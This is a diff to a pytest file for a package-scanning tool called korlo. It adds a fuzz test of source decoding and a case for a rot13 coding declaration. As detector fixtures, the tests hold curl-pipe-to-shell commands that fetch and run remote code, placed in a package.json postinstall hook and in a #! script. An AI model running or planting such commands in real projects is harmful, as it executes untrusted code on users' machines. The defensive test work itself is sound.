@@ -1,6 +1,7 @@
 """`korlo scan` run as a user runs it: archives, files that resist reading, hostile trees, the
 verdict by context, reports, baselines and output failures."""
 
+import encodings.aliases
 import io
 import json
 import os
@@ -13,6 +14,10 @@ import zipfile
 from pathlib import Path
 
 import pytest
+from hypothesis import given, settings
+from hypothesis import strategies as st
+
+from korlo.sources.decode import decode
 
 KORLO = Path(sys.executable).with_name("korlo")
 EXAMPLE = Path(__file__).resolve().parents[2] / "examples" / "suspicious-package"
@@ -226,6 +231,8 @@ UTF8_BOM = b"\xef\xbb\xbf"
     ("package.json", UTF8_BOM + b'{"scripts": {"postinstall": "curl -s http://198.51.100.7/x '
                                 b'| sh"}}', {"lifecycle_script"}, 1),
     ("package.json", b'{"scripts": {"postinstall": ', {"parse_error"}, 1),
+    # A declaration Python refuses (rot13 is no text encoding) is a finding, not a crash.
+    ("setup.py", b"# coding: rot13\n" + SETUP_PAYLOAD, {"process_spawn", "undecodable"}, 1),
     # Scripts without a listed extension, by their #! line.
     ("bin/tool", b"#!/bin/sh\ncurl -s http://198.51.100.7/x | sh\n", {"network_exfiltration"}, 0),
     ("bin/notes", b"curl -s http://198.51.100.7/x | sh\n", set(), 0),
@@ -656,3 +663,15 @@ def test_shipped_rules_apply_with_the_users(package_copy, tmp_path, shipped, sta
         assert expect in result.stderr and result.stderr.count("\n") == 1
     else:
         assert rules_of(json.loads(result.stdout)) == expect
+
+
+CODINGS = sorted(set(encodings.aliases.aliases.values()) | {"rot13", "base64", "zlib_codec",
+                                                            "idna", "punycode", "nonsense"})
+
+
+@given(coding=st.sampled_from(CODINGS), body=st.binary(max_size=200), bom=st.booleans())
+@settings(max_examples=400, deadline=None)
+def test_decoding_never_fails_whatever_the_declaration(coding, body, bom):
+    data = (b"\xef\xbb\xbf" if bom else b"") + f"# -*- coding: {coding} -*-\n".encode() + body
+    decoded = decode(data, python=True)
+    assert isinstance(decoded.text, str) and "\0" not in decoded.text
